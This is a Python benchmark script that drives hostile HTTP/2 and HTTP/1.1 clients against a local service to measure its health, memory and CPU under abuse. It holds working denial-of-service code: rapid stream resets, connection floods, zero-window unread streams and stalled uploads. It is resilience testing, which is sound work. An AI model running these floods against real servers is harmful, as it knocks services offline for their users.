#!/usr/bin/env python3
"""Hostile HTTP/2 clients, and the same clients over HTTP/1.1 where there is
such a thing, for bench/http2_abuse_load.sh.

Usage: http2_abuse_clients.py PORT PID CASE --page PATH --bytes PATH
                              [--seconds S] [--cores CPUS]

CASE is one of
  reset      4 connections open streams on PATH of --page and reset each at
             once, as fast as they can (HTTP/2 only);
  hangup     about 1,000 new connections a second, each writing 100 requests
             for --page and closing at once, from 2 processes;
  unread     200 connections of 100 requests for --page that never take an
             answer (HTTP/2: a stream window of 0; HTTP/1.1: pipelined and
             never read);
  greedy     h2load: 20 connections of 100 streams each on --bytes, reading
             everything (HTTP/1.1: 200 connections);
  uploads    40 connections of 8 concurrent POST /api/search of 1.4-1.9 MiB
             each, their DATA sent round-robin and never past the windows,
             until every upload is answered or the time is up (HTTP/2 only);
  windows    42 connections of 100 POST /api/search without a length, each
             sending its first window (65,535 bytes) and then nothing
             (HTTP/2 only);
each for S seconds (default 20), with GET /health tried on a new HTTP/1.1
connection once a second beside it (answered: 200 within 2 s). Prints for
each protocol the /health answered of tried and the RSS of process PID
before, at its peak and after the clients stopped and it settled. Only
127.0.0.1 is spoken to.
"""
import argparse
import multiprocessing
import os
import select
import socket
import struct
import subprocess
import time

from health_probe import health_once
from unread_answers_clients import PeakSampler, settled_rss

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def literal(index, value):
    data = value.encode()
    assert len(data) < 127
    return bytes([index, len(data)]) + data


def get_block(path):
    return b"\x82\x86" + literal(0x04, path) + literal(0x01, "127.0.0.1")


def h1_request(path):
    return f"GET {path} HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n".encode()


def drain(sock):
    try:
        while sock.recv(1 << 16):
            pass
    except (BlockingIOError, InterruptedError):
        pass
    except OSError:
        return False
    return True


def rapid_reset(port, path, until, counts=None):
    """One client opening streams and resetting each at once; when the
    server ends the connection it opens the next."""
    block = get_block(path)
    opened = 0
    while time.monotonic() < until:
        try:
            sock = socket.create_connection(("127.0.0.1", port), timeout=2)
            sock.sendall(PREFACE + frame(0x4, 0, 0, b""))
        except OSError:
            time.sleep(0.01)
            continue
        sock.setblocking(False)
        sid = 1
        pending = b""
        while time.monotonic() < until and sid < 2**31 - 400:
            if not pending:
                batch = bytearray()
                for _ in range(100):
                    batch += frame(0x1, 0x5, sid, block) + frame(0x3, 0, sid, struct.pack(">I", 8))
                    sid += 2
                opened += 100
                pending = bytes(batch)
            _, writable, _ = select.select([], [sock], [], 0.05)
            if writable:
                try:
                    n = sock.send(pending)
                    pending = pending[n:]
                except BlockingIOError:
                    pass
                except OSError:
                    break
            if not drain(sock):
                break
        sock.close()
    if counts is not None:
        counts.put(opened)


def hang_up(port, path, until, http2, counts=None, rate=500):
    """New connections writing 100 requests each and closing at once."""
    if http2:
        block = get_block(path)
        payload = PREFACE + frame(0x4, 0, 0, b"") + b"".join(
            frame(0x1, 0x5, 2 * i + 1, block) for i in range(100))
    else:
        payload = h1_request(path) * 100
    made = 0
    began = time.monotonic()
    while time.monotonic() < until:
        # About `rate` connections a second.
        ahead = made / rate - (time.monotonic() - began)
        if ahead > 0:
            time.sleep(ahead)
        try:
            sock = socket.create_connection(("127.0.0.1", port), timeout=2)
            sock.sendall(payload)
            sock.close()
            made += 1
        except OSError:
            time.sleep(0.01)
    if counts is not None:
        counts.put(made)


def unread(port, path, until, http2, connections=200, streams=100):
    """Connections of requests whose answers are never taken."""
    socks = []
    if http2:
        block = get_block(path)
        settings = frame(0x4, 0, 0, struct.pack(">HI", 0x4, 0))  # INITIAL_WINDOW_SIZE 0
        payload = PREFACE + settings + b"".join(
            frame(0x1, 0x5, 2 * i + 1, block) for i in range(streams))
    else:
        payload = h1_request(path) * streams
    for _ in range(connections):
        if time.monotonic() >= until:
            break
        try:
            sock = socket.create_connection(("127.0.0.1", port), timeout=2)
            sock.sendall(payload)
            socks.append(sock)
        except OSError:
            pass
    while time.monotonic() < until:
        time.sleep(0.2)
        if http2:
            for sock in socks:  # the frames on stream 0 and the HEADERS, no DATA
                sock.setblocking(False)
                drain(sock)
    for sock in socks:
        sock.close()


def indexed_name(index, value):
    """A literal field without indexing whose name is the static table's."""
    data = value.encode()
    prefix = bytes([index]) if index < 15 else bytes([0x0F, index - 15])
    return prefix + bytes([len(data)]) + data


def post_block(path, length):
    # :method POST, :scheme http, :path, :authority, content-length (28, none
    # when length is None), content-type (31).
    sized = indexed_name(28, str(length)) if length is not None else b""
    return (b"\x83\x86" + literal(0x04, path) + literal(0x01, "127.0.0.1")
            + sized + indexed_name(31, "application/json"))


class Upload:
    def __init__(self, sid, size):
        head = b'{"query":"'
        tail = b'"}'
        self.sid = sid
        self.body = head + b"q" * (size - len(head) - len(tail)) + tail
        self.sent = 0
        self.window = 65535
        self.answered = False
        self.reset = False


class UploadConnection:
    """One connection sending its uploads round-robin within the stream and
    connection windows the server grants."""

    def __init__(self, port, sizes, endless=False):
        self.endless = endless  # bodies of no length that never end
        self.sock = socket.create_connection(("127.0.0.1", port), timeout=5)
        self.sock.setblocking(False)
        self.uploads = [Upload(2 * i + 1, size) for i, size in enumerate(sizes)]
        self.window = 65535
        self.initial = 65535
        self.goaway = None
        self.closed = False
        self.inbox = b""
        out = bytearray(PREFACE + frame(0x4, 0, 0, b""))
        for u in self.uploads:
            out += frame(0x1, 0x4, u.sid,
                         post_block("/api/search", None if endless else len(u.body)))
        self.outbox = bytes(out)
        self.turn = 0

    def fill(self):
        """Queues DATA round-robin, 16 KiB at a time, within the windows."""
        if len(self.outbox) > 256 * 1024:
            return
        moved = True
        while moved and len(self.outbox) < 256 * 1024:
            moved = False
            for _ in range(len(self.uploads)):
                u = self.uploads[self.turn % len(self.uploads)]
                self.turn += 1
                left = len(u.body) - u.sent
                if u.reset or left == 0:
                    continue
                n = min(16384, left, u.window, self.window)
                if n <= 0:
                    continue
                end = 0x1 if n == left and not self.endless else 0
                self.outbox += frame(0x0, end, u.sid, u.body[u.sent:u.sent + n])
                u.sent += n
                u.window -= n
                self.window -= n
                moved = True

    def on_frame(self, kind, flags, sid, payload):
        by_sid = {u.sid: u for u in self.uploads}
        if kind == 0x4 and not flags & 0x1:
            for i in range(0, len(payload) - 5, 6):
                key, value = struct.unpack(">HI", payload[i:i + 6])
                if key == 0x4:
                    for u in self.uploads:
                        u.window += value - self.initial
                    self.initial = value
            self.outbox += frame(0x4, 0x1, 0, b"")
        elif kind == 0x8:
            inc = struct.unpack(">I", payload[:4])[0] & 0x7FFFFFFF
            if sid == 0:
                self.window += inc
            elif sid in by_sid:
                by_sid[sid].window += inc
        elif kind in (0x0, 0x1) and sid in by_sid:
            if kind == 0x0 and payload:
                self.outbox += frame(0x8, 0, 0, struct.pack(">I", len(payload)))
                if not flags & 0x1:
                    self.outbox += frame(0x8, 0, sid, struct.pack(">I", len(payload)))
            if flags & 0x1:
                by_sid[sid].answered = True
        elif kind == 0x3 and sid in by_sid:
            by_sid[sid].reset = True
        elif kind == 0x7:
            self.goaway = struct.unpack(">II", payload[:8])
        elif kind == 0x6 and not flags & 0x1:
            self.outbox += frame(0x6, 0x1, 0, payload)

    def read(self):
        try:
            data = self.sock.recv(1 << 16)
        except (BlockingIOError, InterruptedError):
            return
        except OSError:
            data = b""
        if not data:
            self.closed = True
            return
        self.inbox += data
        while len(self.inbox) >= 9:
            length = int.from_bytes(self.inbox[:3], "big")
            if len(self.inbox) < 9 + length:
                break
            kind, flags = self.inbox[3], self.inbox[4]
            sid = struct.unpack(">I", self.inbox[5:9])[0] & 0x7FFFFFFF
            self.on_frame(kind, flags, sid, self.inbox[9:9 + length])
            self.inbox = self.inbox[9 + length:]

    def write(self):
        try:
            n = self.sock.send(self.outbox)
            self.outbox = self.outbox[n:]
        except (BlockingIOError, InterruptedError):
            pass
        except OSError:
            self.closed = True

    def done(self):
        return self.closed or all(u.answered or u.reset for u in self.uploads)


def drive(conns, until, done=lambda: False, tick=0.1, live=lambda c: not c.closed):
    """Runs the upload connections `conns` until `until` or until `done()`:
    each fills what it may send, then reads and writes what is ready."""
    while time.monotonic() < until and not done():
        running = [c for c in conns if live(c)]
        for c in running:
            c.fill()
        readable, writable, _ = select.select([c.sock for c in running],
                                              [c.sock for c in running if c.outbox], [], tick)
        for c in running:
            if c.sock in readable:
                c.read()
            if c.sock in writable:
                c.write()


def uploads(port, until, counts=None, connections=40, streams=8):
    """Concurrent uploads on many connections; puts the answered, the
    total, the connections ended by a GOAWAY and the seconds taken."""
    import random
    rng = random.Random(54)
    began = time.monotonic()
    conns = []
    for _ in range(connections):
        sizes = [rng.randint(int(1.4 * 1048576), int(1.9 * 1048576)) for _ in range(streams)]
        try:
            conns.append(UploadConnection(port, sizes))
        except OSError:
            pass
    drive(conns, until, done=lambda: all(c.done() for c in conns),
          live=lambda c: not c.done())
    took = time.monotonic() - began
    answered = sum(u.answered for c in conns for u in c.uploads)
    total = connections * streams
    goaways = sum(c.goaway is not None for c in conns)
    for c in conns:
        c.sock.close()
    if counts is not None:
        counts.put((answered, total, goaways, took))


def windows(port, until, counts=None, connections=42, streams=100):
    """Streams that send their first window and then nothing; puts the
    connections ended by a GOAWAY."""
    conns = []
    for _ in range(connections):
        try:
            conns.append(UploadConnection(port, [65535] * streams, endless=True))
        except OSError:
            pass
    drive(conns, until)
    goaways = sum(c.goaway is not None for c in conns)
    for c in conns:
        c.sock.close()
    if counts is not None:
        counts.put(goaways)


def cpu_seconds(pid):
    with open(f"/proc/{pid}/stat") as stat:
        fields = stat.read().rsplit(")", 1)[1].split()
    return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


def attack(case, args, until, http2):
    port = args.port
    if case == "reset":
        procs = [multiprocessing.Process(target=rapid_reset, args=(port, args.page, until, args.counts))
                 for _ in range(4)]
    elif case == "hangup":
        procs = [multiprocessing.Process(target=hang_up, args=(port, args.page, until, http2, args.counts))
                 for _ in range(2)]
    elif case == "unread":
        procs = [multiprocessing.Process(target=unread, args=(port, args.page, until, http2))]
    elif case == "uploads":
        procs = [multiprocessing.Process(target=uploads, args=(port, until, args.counts))]
    elif case == "windows":
        procs = [multiprocessing.Process(target=windows, args=(port, until, args.counts))]
    else:
        return greedy(args, http2)
    for p in procs:
        p.start()
    return procs


def greedy(args, http2):
    url = f"http://127.0.0.1:{args.port}{args.bytes}"
    command = ["h2load", "-D", str(int(args.seconds)), "-t", "2"]
    command += ["-c", "20", "-m", "100"] if http2 else ["--h1", "-c", "200", "-m", "1"]
    if args.cores:
        command = ["taskset", "-c", args.cores] + command
    return [subprocess.Popen(command + [url], stdout=subprocess.PIPE, stderr=subprocess.DEVNULL, text=True)]


def run(case, args, http2):
    sampler = PeakSampler(args.pid)
    sampler.start()
    before = settled_rss(args.pid)
    sampler.reset()
    cpu = cpu_seconds(args.pid)
    until = time.monotonic() + args.seconds
    procs = attack(case, args, until, http2)
    answered = tried = 0
    while time.monotonic() < until:
        started = time.monotonic()
        tried += 1
        if health_once(args.port, timeout=2.0) is not None:
            answered += 1
        time.sleep(max(0.0, 1.0 - (time.monotonic() - started)))
    note = ""
    if case == "reset":
        note = "; streams opened and reset: " + str(sum(args.counts.get(timeout=30) for _ in procs))
    elif case == "hangup":
        note = "; connections: " + str(sum(args.counts.get(timeout=30) for _ in procs))
    elif case == "uploads":
        answered_uploads, total, goaways, took = args.counts.get(timeout=60)
        note = (f"; uploads answered {answered_uploads}/{total} in {took:.1f} s, "
                f"connections ended by GOAWAY {goaways}")
    elif case == "windows":
        note = f"; connections ended by GOAWAY {args.counts.get(timeout=60)}"

    for p in procs:
        if isinstance(p, subprocess.Popen):
            out, _ = p.communicate(timeout=args.seconds + 60)
            for line in out.splitlines():
                if line.startswith("requests:"):
                    note = " h2load " + line.strip()
        else:
            p.join(timeout=30)
            if p.is_alive():
                p.terminate()
    peak = sampler.peak()
    cpu = cpu_seconds(args.pid) - cpu
    after = settled_rss(args.pid)
    name = "http2   " if http2 else "http/1.1"
    print(f"{case:7} {name} /health {answered}/{tried}  RSS before {before:.1f} MB, "
          f"peak {peak:.1f} MB (+{peak - before:.1f}), after {after:.1f} MB; service CPU {cpu:.1f} s{note}", flush=True)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("port", type=int)
    ap.add_argument("pid", type=int)
    ap.add_argument("case", choices=["reset", "hangup", "unread", "greedy", "uploads", "windows"])
    ap.add_argument("--page", required=True)
    ap.add_argument("--bytes", required=True)
    ap.add_argument("--seconds", type=float, default=20)
    ap.add_argument("--cores", default=os.environ.get("CLIENT_CORES", ""))
    args = ap.parse_args()
    args.counts = multiprocessing.Queue()
    run(args.case, args, True)
    if args.case not in ("reset", "uploads", "windows"):
        run(args.case, args, False)


if __name__ == "__main__":
    main()
